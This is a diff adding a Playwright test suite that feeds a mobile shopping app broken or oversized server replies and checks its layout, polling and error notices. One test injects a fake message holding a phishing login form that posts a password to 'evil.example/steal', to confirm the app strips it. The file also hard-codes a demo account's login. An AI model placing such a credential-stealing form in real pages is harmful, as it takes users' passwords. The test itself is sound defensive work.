@@ -1,0 +1,174 @@
+// A sample of the fault table in Chromium: broken replies answered through page.route, and what
+// the app must still do with them at phone size.
+import { expect, test, type Locator, type Page, type Route } from '@playwright/test'
+
+const MEMBER = { uid: '13800000001', pwd: 'velmora123', id: '2' }
+const LONG = 'W'.repeat(100_000)
+
+async function signInAsMember(page: Page): Promise<void> {
+  const res = await page.request.post('/mall/app/user/submitLogin.html', { form: { uid: MEMBER.uid, pwd: MEMBER.pwd } })
+  expect(await res.json()).toMatchObject({ status: 1 })
+  await page.addInitScript(
+    ({ id, phone }) => {
+      if (!localStorage.getItem('userid')) {
+        localStorage.setItem('userid', id)
+        localStorage.setItem('userphone', phone)
+      }
+    },
+    { id: MEMBER.id, phone: MEMBER.uid },
+  )
+}
+
+/** Answers `path` with what `change` makes of the demo server's own reply. */
+async function rewrite(page: Page, path: string, change: (reply: Record<string, unknown>) => unknown): Promise<void> {
+  await page.route(`**/mall/${path}*`, async (route: Route) => {
+    const res = await route.fetch()
+    const reply = (await res.json()) as Record<string, unknown>
+    await route.fulfill({ response: res, body: JSON.stringify(change(reply)) })
+  })
+}
+
+/** How far content of the area runs past its right edge, in pixels (0: it all fits). */
+const overflow = (area: Locator) =>
+  area.evaluate((root) => {
+    const edge = root.getBoundingClientRect().right
+    const past = [...root.querySelectorAll('*')].map((el) => el.getBoundingClientRect().right - edge)
+    return Math.max(0, root.scrollWidth - root.clientWidth, ...past)
+  })
+
+test.beforeEach(async ({ page }) => {
+  await page.request.post('/mall/test/reset')
+})
+
+test('5,000 carousel entries build a few slides and dots and block the page under 100 ms', async ({ page }) => {
+  await page.addInitScript(() => {
+    const w = window as unknown as { blocking: number; longest: number }
+    w.blocking = 0
+    w.longest = 0
+    new PerformanceObserver((list) => {
+      for (const e of list.getEntries()) {
+        w.blocking += Math.max(0, e.duration - 50)
+        w.longest = Math.max(w.longest, e.duration)
+      }
+    }).observe({ type: 'longtask', buffered: true })
+  })
+  // A frozen clock holds the carousel on its first picture until the test moves it on.
+  await page.clock.install()
+  await page.goto('/')
+  await page.clock.runFor(300)
+  const shown = page.locator('.home-swipe .carousel-slide:not([aria-hidden]) .carousel-pic')
+  await expect(shown).toBeVisible()
+  // The first load of the app itself, then the long carousel on top of it.
+  const before = await page.evaluate(() => (window as unknown as { blocking: number }).blocking)
+  await rewrite(page, 'app/index/index.html', (r) => ({ ...r, ads: Array.from({ length: 5000 }, (_, i) => (r.ads as unknown[])[i % 3]) }))
+  await page.locator('[data-tab="3"]').tap()
+  await page.locator('[data-tab="1"]').tap()
+  await page.clock.runFor(300)
+  await expect(shown).toBeVisible()
+  await expect(shown).toHaveAttribute('fetchpriority', 'high')
+  await expect(shown).toHaveAttribute('loading', 'eager')
+  await expect(page.locator('.home-swipe .carousel-slide[aria-hidden] img[loading="lazy"]')).toHaveCount(2)
+  await page.clock.runFor(3000)
+  await expect(page.locator('.home-swipe .carousel-slide:not([aria-hidden])')).toHaveAttribute('aria-label', '广告 4/5000')
+  await page.waitForTimeout(500)
+  const { blocking, longest } = await page.evaluate(() => {
+    const w = window as unknown as { blocking: number; longest: number }
+    return { blocking: w.blocking, longest: w.longest }
+  })
+  test.info().annotations.push({ type: 'blocking', description: `${Math.round(blocking - before)} ms blocking, longest task ${Math.round(longest)} ms` })
+  expect(blocking - before).toBeLessThanOrEqual(100)
+  expect(await page.locator('.home-swipe .carousel-slide').count()).toBeLessThanOrEqual(4)
+  await expect(page.locator('.home-swipe .carousel-dot')).toHaveCount(9)
+  // At rest only the shown slide is drawn, exactly over the phone's width: no strip of a neighbour.
+  // (Each look moves the clock on a little, so one of them falls between two moves.)
+  const drawn = async () => {
+    await page.clock.runFor(350)
+    await page.waitForTimeout(350)
+    return page.locator('.home-swipe .carousel-slide').evaluateAll((slides) =>
+      slides.filter((el) => getComputedStyle(el).visibility !== 'hidden').map((el) => [Math.round(el.getBoundingClientRect().left), Math.round(el.getBoundingClientRect().width)]),
+    )
+  }
+  await expect.poll(drawn, { timeout: 10_000 }).toEqual([[0, 375]])
+})
+
+test('an empty maker page with 9999 pages announced does not poll; a pull asks for the next', async ({ page }) => {
+  const asked: number[] = []
+  await page.route('**/mall/app/goods/goodsck.html', async (route) => {
+    asked.push(Number((route.request().postDataJSON() as { page: number }).page))
+    await route.fulfill({ contentType: 'application/json', body: JSON.stringify({ status: 1, count: 9999, data: [] }) })
+  })
+  await page.goto('/')
+  await page.locator('[data-tab="2"]').tap()
+  const zone = page.locator('.tab-body')
+  await expect(zone.locator('.title-text')).toHaveText('成为创客')
+  await expect.poll(() => asked.length).toBe(1)
+  await page.waitForTimeout(4000)
+  expect(asked).toEqual([1])
+  await expect(zone.getByText('正在加载...')).toHaveCount(0)
+  // A pull upwards with the finger (a wheel turn here) asks for page 2.
+  await zone.locator('.scroll').hover()
+  await page.mouse.wheel(0, 400)
+  await expect.poll(() => asked).toEqual([1, 2])
+  await page.waitForTimeout(2500)
+  expect(asked).toEqual([1, 2])
+})
+
+test('a form in a message is gone, its text stays, and the message list shows no empty notice', async ({ page }) => {
+  await signInAsMember(page)
+  const posted: string[] = []
+  page.on('request', (r) => r.url().startsWith('https://') && posted.push(r.url()))
+  await page.route('**/mall/app/ajax/getMessageDetail.html', (route) =>
+    route.fulfill({
+      contentType: 'application/json',
+      body: JSON.stringify({
+        status: 1,
+        data: {
+          info: '<p>请重新登录</p><form action="https://evil.example/steal" method="post"><input type="password" name="p"><button>登录</button></form><form><input name="q"></form>',
+          keyword1: LONG,
+          keyword2: '已付款',
+        },
+      }),
+    }),
+  )
+  await page.goto('/')
+  await page.locator('.home-msg').tap()
+  const list = page.locator('[data-window="mesglist"]').last()
+  await list.locator('.mesg-row').first().tap()
+  const detail = page.locator('[data-window="mesgdetail"]')
+  await expect(detail.locator('.rich-text')).toContainText('请重新登录')
+  await expect(detail.locator('form, input, button:not(.title-back)')).toHaveCount(0)
+  await detail.locator('.rich-text').tap()
+  await page.keyboard.press('Enter')
+  await expect(detail.locator('.rich-text')).toBeVisible()
+  expect(posted).toEqual([])
+  // A 100 KB keyword wraps inside the screen.
+  expect(await overflow(detail.locator('.scroll'))).toBeLessThanOrEqual(0.5)
+})
+
+test('refusals without msg show no notice box; a failed notices request says "网络错误"', async ({ page }) => {
+  await page.route('**/mall/app/index/xuanfu.html', (route) => route.fulfill({ status: 500, body: 'oops' }))
+  await page.route('**/mall/app/user/submitLogin.html', (route) => route.fulfill({ contentType: 'application/json', body: '{"status":0}' }))
+  await page.goto('/')
+  await expect(page.locator('.van-toast').filter({ hasText: '网络错误' })).toBeVisible()
+  await page.locator('[data-tab="5"]').tap()
+  const login = page.locator('.tab-body')
+  await expect(login.locator('.login-button')).toBeVisible()
+  await page.waitForTimeout(2500)
+  await login.locator('input[name="uid"]').fill(MEMBER.uid)
+  await login.locator('input[name="pwd"]').fill('wrong-password')
+  await login.locator('.login-button').tap()
+  await page.waitForTimeout(800)
+  await expect(page.locator('.van-toast:visible')).toHaveCount(0)
+  expect(await page.evaluate(() => localStorage.getItem('userid'))).toBeNull()
+})
+
+test('100 KB titles and names stay inside their cards and lines', async ({ page }) => {
+  await rewrite(page, 'app/goods/goodsck.html', (r) => ({ ...r, data: (r.data as Record<string, unknown>[]).map((g) => ({ ...g, title: LONG, subtitle: LONG, price: LONG })) }))
+  await page.goto('/')
+  await page.locator('[data-tab="2"]').tap()
+  await expect(page.locator('.tab-body .goods-card').first()).toBeVisible()
+  expect(await overflow(page.locator('.tab-body .scroll'))).toBeLessThanOrEqual(0.5)
+  const title = await page.locator('.tab-body .goods-card-title').first().boundingBox()
+  expect(title?.height).toBeLessThan(30)
+  await page.screenshot({ path: '/tmp/hardening-long-cards.png' })
+})
